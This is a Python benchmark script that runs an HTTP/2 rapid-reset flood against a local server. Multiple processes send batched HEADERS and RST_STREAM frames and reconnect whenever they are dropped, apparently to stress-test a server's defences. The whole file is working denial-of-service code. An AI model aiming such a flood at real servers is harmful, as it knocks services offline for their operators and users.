#!/usr/bin/env python3
"""A rapid-reset flood over cleartext HTTP/2: ATTACKERS processes, each opening a connection,
sending HEADERS and RST_STREAM for one stream after another as fast as the server takes them,
and connecting again whenever the server closes the connection, for SECONDS seconds. Prints
"connections streams" (totals) when it ends.

    bench/h2_rapid_reset.py PORT [ATTACKERS] [SECONDS]
"""

import multiprocessing
import socket
import struct
import sys
import time


def frame(kind, flags, stream, payload=b""):
    return struct.pack(">I", len(payload))[1:] + bytes([kind, flags]) + \
        struct.pack(">I", stream) + payload


# :method GET, :scheme http, :path /, :authority a (a literal, not indexed).
BLOCK = b"\x82\x86\x84\x01\x01a"
PREFACE = b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n" + frame(4, 0, 0)


def attack(port, seconds, out):
    end = time.monotonic() + seconds
    connections = streams = 0
    while time.monotonic() < end:
        try:
            s = socket.create_connection(("127.0.0.1", port), timeout=2)
        except OSError:
            time.sleep(0.01)
            continue
        connections += 1
        s.setblocking(False)
        try:
            s.sendall(PREFACE)
        except OSError:
            s.close()
            continue
        stream = 1
        alive = True
        while alive and time.monotonic() < end and stream < 2 ** 31 - 200:
            batch = b"".join(frame(1, 0x5, sid, BLOCK) + frame(3, 0, sid, b"\0\0\0\x08")
                             for sid in range(stream, stream + 200, 2))
            stream += 200
            view = memoryview(batch)
            while view and alive:
                try:
                    sent = s.send(view)
                    view = view[sent:]
                except BlockingIOError:
                    time.sleep(0.0005)
                except OSError:
                    alive = False
                # Drain what the server says, and notice when it closes.
                try:
                    while True:
                        data = s.recv(65536)
                        if not data:
                            alive = False
                            break
                except BlockingIOError:
                    pass
                except OSError:
                    alive = False
            if alive:
                streams += 100
        s.close()
    out.put((connections, streams))


def main():
    port = int(sys.argv[1])
    attackers = int(sys.argv[2]) if len(sys.argv) > 2 else 8
    seconds = float(sys.argv[3]) if len(sys.argv) > 3 else 15
    out = multiprocessing.Queue()
    procs = [multiprocessing.Process(target=attack, args=(port, seconds, out))
             for _ in range(attackers)]
    for p in procs:
        p.start()
    totals = [out.get() for _ in procs]
    for p in procs:
        p.join()
    print(sum(c for c, _ in totals), sum(s for _, s in totals))


if __name__ == "__main__":
    main()
